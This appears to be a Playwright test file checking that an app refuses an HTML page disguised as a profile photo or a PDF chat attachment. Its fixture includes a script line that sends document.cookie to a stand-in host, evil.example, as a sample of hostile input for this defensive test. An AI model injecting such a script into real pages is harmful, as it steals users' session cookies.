/*
 * Drives the app in a browser to check what happens to a picked file that is not what its name
 * says. One test changes the profile photo, the other attaches a document in the assistant chat,
 * and both offer the same script page under an ordinary file name. A refusal is proved by the
 * message on screen and by the sandbox's count of upload calls, which must start from zero, hence
 * the reset before each test.
 */
import { expect, test, type Page } from '@playwright/test';
import {
  calls,
  currentUser,
  customerWith,
  openProfile,
  resetSandbox,
  route,
  SANDBOX,
  signInToHome,
  SMALL_PNG,
} from './support';

const UPLOAD = '/fileupload/api/FileManager/UploadFiles';
const NOT_A_PICTURE = 'This file is not a picture we can use. Please choose a photo.';
const NOT_A_DOCUMENT = 'This file is not a document we can use. Please choose a PDF, DOC or DOCX file.';

/** About 3 MB of a web page with a script: what a careless or hostile pick looks like. */
const PAGE = Buffer.from(
  `<!doctype html><html><body><script>fetch('//evil.example/'+document.cookie)</script>${'x'.repeat(3_000_000)}</body></html>`,
);

test.beforeEach(async ({ request }) => {
  await resetSandbox(request);
});

/**
 * Returns as soon as the chooser has the file, before the app has finished with it, so callers
 * must wait for the outcome themselves.
 */
async function pickPhoto(page: Page, file: { name: string; mimeType: string; buffer: Buffer }) {
  const profile = route(page, 'attachment/myprofile');
  await profile.getByRole('button', { name: 'Change photo' }).click();
  // Listening starts before the click and is awaited after it; awaiting here would hang, and
  // listening after the click could miss the event.
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('dialog', { name: 'Change via' }).getByRole('button', { name: 'Gallery' }).click();
  await (await chooser).setFiles(file);
}

test('a page picked as the profile photo is refused and nothing is uploaded; a picture goes up as JPEG', async ({
  page,
  request,
}) => {
  const me = await customerWith(request, (c) => c.phoneNumber === '08031234567');
  await signInToHome(page, me);
  await openProfile(page);
  const before = (await currentUser(request, me)).profilePictureUrl;

  await pickPhoto(page, { name: 'me.jpg', mimeType: 'text/html', buffer: PAGE });
  await expect(page.getByText(NOT_A_PICTURE)).toBeVisible();
  // Gives an upload that starts late time to reach the sandbox; a zero read at once would prove
  // little.
  await page.waitForTimeout(500);
  expect(await calls(request, UPLOAD)).toBe(0);
  expect((await currentUser(request, me)).profilePictureUrl).toBe(before);

  await pickPhoto(page, { name: 'me.png', mimeType: 'image/png', buffer: SMALL_PNG });
  // The upload ends some time after the pick, so the profile is read again until the new address
  // appears.
  await expect
    .poll(async () => (await currentUser(request, me)).profilePictureUrl)
    .toMatch(/\/fileupload\/files\//);
  const recorded = (await currentUser(request, me)).profilePictureUrl as string;
  const stored = (await (
    await request.get(`${SANDBOX}/__sandbox/uploads/${recorded.split('/').pop()}`)
  ).json()) as { originalName: string; base64: string };
  // The stored name comes from the phone number, not from the picked me.png.
  expect(stored.originalName).toBe('08031234567_.jpg');
  // The browser's own JPEG, not the PNG as picked.
  expect([...Buffer.from(stored.base64, 'base64').subarray(0, 3)]).toEqual([0xff, 0xd8, 0xff]);
});

test('a page renamed .pdf is not sent as a chat document, and the menu stays open', async ({
  page,
  request,
}) => {
  const customer = await customerWith(request, (c) => !c.hasDoubleAuth && c.kycTierLevelId >= 2);
  await signInToHome(page, customer);
  await page.getByRole('button', { name: /Pellam Assistant/ }).click();
  const chat = route(page, 'attachment/zinnor_assistant');
  await expect(chat.getByTestId('assistant-chat')).toBeVisible();
  await chat.getByLabel('Message').fill('my statement');
  await chat.getByRole('button', { name: 'Attach' }).click();
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('menuitem', { name: 'Document' }).click();
  // Name and MIME type both claim a PDF here, so neither gives the page away.
  await (await chooser).setFiles({ name: 'statement.pdf', mimeType: 'application/pdf', buffer: PAGE });
  await expect(page.getByText(NOT_A_DOCUMENT)).toBeVisible();
  await expect(page.getByTestId('attach-menu')).toBeVisible();
  await expect(chat.getByLabel('Message')).toHaveValue('my statement');
  expect(await calls(request, UPLOAD)).toBe(0);
});
